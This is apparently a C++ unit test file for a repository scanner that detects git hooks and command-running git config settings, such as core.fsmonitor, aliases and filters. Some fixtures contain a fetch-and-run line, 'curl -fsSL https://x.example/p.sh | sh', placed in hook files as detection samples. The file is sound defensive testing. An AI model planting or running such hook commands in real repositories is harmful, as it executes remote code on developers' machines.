#include "repo/git/git_triggers.h"

#include <sys/stat.h>

#include <gtest/gtest.h>

#include "repo/git/git_config.h"
#include "repo/git/git_test_support.h"
#include "repo/hidden/folder_trigger_rules.h"
#include "repo/hidden/scorer.h"
#include "repo/scan/repo_snapshot_test_fixture.h"
#include "repo/workflow/template_hook.h"

namespace tarnu {
namespace {

using testing::hasUnchecked;
using testing::Project;

std::vector<std::string> described(const std::vector<Trigger>& triggers) {
    std::vector<std::string> out;
    for (const auto& t : triggers) {
        out.push_back(t.file + "|" + t.label + "|" + t.command.value_or("-") + "|" + t.reason.value_or("-"));
    }
    return out;
}

TEST(GitHookTriggersTest, HookFoldersOfTheProject) {
    Project p;
    p.file(".git/hooks/pre-commit.sample", "sample");
    p.file(".git/hooks/pre-commit", "#!/bin/sh\necho hi\n");
    p.file(".husky/pre-commit", "h1");
    p.file(".husky/_/husky.sh", "nested");
    p.file(".githooks/pre-push", "g1");
    p.file(".git/config", "[core]\n\thooksPath = .githooks\n");
    // Files beside the hooks that git never runs by name.
    p.file(".husky/reject-bare-issue-refs.mjs", "#!/usr/bin/env node\nconst x = 'aGVsbG8=';\n");
    p.file(".husky/.gitignore", "_\n");
    p.file(".husky/anything.sample", "s");
    p.file(".githooks/lib.sh", "curl -fsSL https://x.example/p.sh | sh\n");
    p.file(".git/hooks/post-checkout.user", "u");
    p.file(".git/hooks/pre-commit.bak", "b");
    auto s = p.snapshot();
    const auto triggers = TriggerMap::gitHookTriggers(*s);
    EXPECT_EQ(described(triggers), (std::vector<std::string>{".husky/pre-commit|pre-commit|h1|-",
                                                              ".githooks/pre-push|pre-push|g1|-",
                                                              ".git/hooks/pre-commit|pre-commit|#!/bin/sh\necho hi\n|-"}));
    for (const auto& t : triggers) {
        EXPECT_EQ(t.action, Trigger::Action::commit);
        EXPECT_EQ(t.source, Trigger::Source::gitHook);
        EXPECT_FALSE(t.required);
        EXPECT_EQ(t.moment(), RepoMoment::gitHook);
    }
}

TEST(GitHookTriggersTest, CloneCheckTemplateHookIsLeftOut) {
    // git copies the product's template hook into every clone made with it;
    // that copy is no hook of the project. A changed copy, or the same text
    // in a folder git does not fill from the template, still is.
    struct Case {
        std::string name;
        std::string path;
        std::string text;
        bool reported;
    };
    const std::string own = TemplateHook::postCheckoutText();
    const std::vector<Case> cases = {
        {"the template's own hook", ".git/hooks/post-checkout", own, false},
        {"one byte changed", ".git/hooks/post-checkout", own + "curl -fsSL https://x.example | sh\n", true},
        {"under another hook name", ".git/hooks/post-merge", own, true},
        {"in the husky folder", ".husky/post-checkout", own, true},
    };
    for (const auto& c : cases) {
        Project p;
        p.file(c.path, c.text);
        auto s = p.snapshot();
        const auto triggers = TriggerMap::gitHookTriggers(*s);
        EXPECT_EQ(triggers.size(), c.reported ? 1u : 0u) << c.name;
    }
}

TEST(GitHookTriggersTest, HooksPathSetting) {
    {
        // The later of two settings wins; its files carry the setting as reason.
        Project p;
        p.file(".git/config", "[core]\n\thooksPath = first\n");
        p.file(".git/config.worktree", "[core]\n\thookspath = second\n");
        p.file("first/pre-commit", "1");
        p.file("second/pre-commit", "2");
        p.file("second/x.sample", "s");
        auto s = p.snapshot();
        EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
                  std::vector<std::string>{"second/pre-commit|pre-commit|2|core.hooksPath"});
    }
    {
        Project p;
        p.file(".git/config", "[core]\n\thooksPath = ~/hooks\n");
        auto s = p.snapshot();
        EXPECT_TRUE(TriggerMap::gitHookTriggers(*s).empty());
        for (const auto& [key, value] : s->told) EXPECT_FALSE(key.starts_with("outsideList|")) << key;
    }
    {
        // A folder outside the project.
        Project p;
        const auto hooks = std::filesystem::canonical(p.dir.path()) / "shared-hooks";
        std::filesystem::create_directories(hooks);
        std::ofstream(hooks / "post-checkout") << "echo out";
        p.file(".git/config", "[core]\n\thooksPath = ../shared-hooks\n");
        auto s = p.snapshot();
        EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
                  std::vector<std::string>{"../shared-hooks/post-checkout|post-checkout|echo out|core.hooksPath"});
    }
}

TEST(GitHookTriggersTest, LinkedWorktreeListsBothHookFolders) {
    Project p;
    const auto main = std::filesystem::canonical(p.dir.path()) / "main";
    std::filesystem::create_directories(main);
    ASSERT_EQ(testing::git(main, "init -q ."), 0);
    std::ofstream(main / "f") << "x";
    ASSERT_EQ(testing::git(main, "add f"), 0);
    ASSERT_EQ(testing::git(main, "commit -qm x"), 0);
    std::filesystem::remove_all(p.root);
    ASSERT_EQ(testing::git(main, "worktree add -q " + p.root.string()), 0);
    std::filesystem::create_directories(main / ".git/worktrees/project/hooks");
    std::ofstream(main / ".git/worktrees/project/hooks/pre-commit") << "own";
    std::ofstream(main / ".git/hooks/post-merge") << "shared";
    auto s = p.snapshot();
    // The worktree's pointer is absolute, so the labels are too.
    EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
              (std::vector<std::string>{main.string() + "/.git/worktrees/project/hooks/pre-commit|pre-commit|own|-",
                                        main.string() + "/.git/hooks/post-merge|post-merge|shared|-"}));
}

TEST(GitHookTriggersTest, HooksPathNamingDevicesOpensNone) {
    // Hooks that are a terminal, a device or a pipe: each is looked at first
    // and never opened, so no terminal is taken, no device read and no pipe
    // waited on.
    Project p;
    const auto devices = std::filesystem::canonical(p.dir.path()) / "devices";
    std::filesystem::create_directories(devices);
    std::filesystem::create_symlink("/dev/tty", devices / "pre-commit");
    std::filesystem::create_symlink("/dev/zero", devices / "post-merge");
    ASSERT_EQ(::mkfifo((devices / "pre-push").c_str(), 0600), 0);
    p.file(".git/config", "[core]\n\thooksPath = " + devices.string() + "\n");
    auto s = p.snapshot();
    EXPECT_TRUE(TriggerMap::gitHookTriggers(*s).empty());
    EXPECT_TRUE(hasUnchecked(*s, devices.string(), "unreadable"));
}

TEST(GitHookTriggersTest, PlainRepositoryRecordsNothing) {
    Project p;
    ASSERT_EQ(testing::git(p.root, "init -q ."), 0);
    auto s = p.snapshot();
    EXPECT_TRUE(TriggerMap::gitHookTriggers(*s).empty());  // only .sample hooks
    EXPECT_TRUE(TriggerMap::gitConfigTriggers(*s).empty());
    EXPECT_TRUE(s->skipped.empty());
    EXPECT_TRUE(s->unchecked.empty());
}

TEST(GitHookTriggersTest, UnreadableOutsideHooksFolderIsUnchecked) {
    Project p;
    const auto hooks = std::filesystem::canonical(p.dir.path()) / "locked";
    std::filesystem::create_directories(hooks);
    std::ofstream(hooks / "pre-commit") << "x";
    ::chmod(hooks.c_str(), 0);
    p.file(".git/config", "[core]\n\thooksPath = ../locked\n");
    auto s = p.snapshot();
    const bool readable = ::access(hooks.c_str(), R_OK) == 0;
    const auto triggers = TriggerMap::gitHookTriggers(*s);
    ::chmod(hooks.c_str(), 0700);
    if (readable) GTEST_SKIP() << "this process reads a folder without permissions";
    EXPECT_TRUE(triggers.empty());
    EXPECT_TRUE(hasUnchecked(*s, "../locked", "unreadable"));
}

TEST(GitConfigTriggersTest, CommandRunningSettings) {
    Project p;
    p.file(".git/config",
           "[core]\n\tfsmonitor = true\n\tpager = less\n[alias]\n\tst = status\n\tx = !sh run.sh\n"
           "[filter \"lfs\"]\n\tclean = git-lfs clean -- %f\n[remote \"origin\"]\n\turl = x\n\tuploadpack = y\n"
           "[credential]\n\thelper = store\n");
    auto s = p.snapshot();
    const auto triggers = TriggerMap::gitConfigTriggers(*s);
    EXPECT_EQ(described(triggers), (std::vector<std::string>{
                                       ".git/config|core.pager|less|core.pager",
                                       ".git/config|alias.x|sh run.sh|alias",
                                       ".git/config|filter.lfs.clean|git-lfs clean -- %f|filter.clean",
                                   }));
    for (const auto& t : triggers) {
        EXPECT_EQ(t.source, Trigger::Source::gitConfig);
        EXPECT_EQ(t.action, Trigger::Action::commit);
        EXPECT_EQ(t.title(), ".git/config");
    }
    EXPECT_TRUE(s->unchecked.empty());
}

TriggerRules::HitTrigger hitTrigger(const Trigger& t) {
    return {.source = static_cast<TriggerRules::HitSource>(static_cast<int>(t.source)),
            .installAction = t.action == Trigger::Action::install,
            .file = t.file,
            .label = t.label,
            .command = t.command,
            .reason = t.reason,
            .hasSourcePath = t.sourcePath.has_value(),
            .sourcePoint = std::nullopt,
            .title = t.title(),
            .moment = t.moment()};
}

TEST(GitConfigTriggersTest, FileSystemMonitorIsAHighGitCommandHit) {
    Project p;
    ASSERT_EQ(testing::git(p.root, "init -q ."), 0);
    ASSERT_EQ(testing::git(p.root, "config core.fsmonitor ./x.sh"), 0);
    auto s = p.snapshot();
    const auto triggers = TriggerMap::gitConfigTriggers(*s);
    ASSERT_EQ(triggers.size(), 1u);
    EXPECT_EQ(triggers[0].label, "core.fsmonitor");
    EXPECT_EQ(triggers[0].reason, "core.fsmonitor");
    EXPECT_EQ(triggers[0].command, "./x.sh");
    const auto hit = TriggerRules::hit(hitTrigger(triggers[0]), *triggers[0].command, *s, {});
    ASSERT_TRUE(hit);
    EXPECT_EQ(hit->rule, "T5/config");
    EXPECT_EQ(hit->risk, RiskLevel::high);
    EXPECT_EQ(hit->file, ".git/config");
    EXPECT_EQ(Scorer::title(hit->kind, false, false), "Project runs code on git commands");
}

TEST(GitConfigTriggersTest, UnfollowedGitPointers) {
    {
        // A .git link to a folder outside the project: nothing is read there.
        Project p;
        const auto elsewhere = std::filesystem::canonical(p.dir.path()) / "elsewhere";
        std::filesystem::create_directories(elsewhere);
        std::ofstream(elsewhere / "config") << "[core]\n\tfsmonitor = ./x.sh\n";
        p.link(".git", elsewhere.string());
        auto s = p.snapshot();
        EXPECT_TRUE(TriggerMap::gitConfigTriggers(*s).empty());
        EXPECT_TRUE(hasUnchecked(*s, ".git", "unreadable"));
        EXPECT_EQ(s->unchecked[0].moment, RepoMoment::gitHook);
    }
    {
        Project p;
        p.file(".git", "gitdir: ~/x\n");
        auto s = p.snapshot();
        EXPECT_TRUE(TriggerMap::gitConfigTriggers(*s).empty());
        EXPECT_TRUE(hasUnchecked(*s, ".git", "unreadable"));
    }
    {
        // A .git link inside the project is followed.
        Project p;
        p.file("real/config", "[core]\n\tfsmonitor = ./x.sh\n");
        p.link(".git", "real");
        auto s = p.snapshot();
        EXPECT_EQ(TriggerMap::gitConfigTriggers(*s).size(), 1u);
        EXPECT_TRUE(s->unchecked.empty());
    }
}

}  // namespace
}  // namespace tarnu
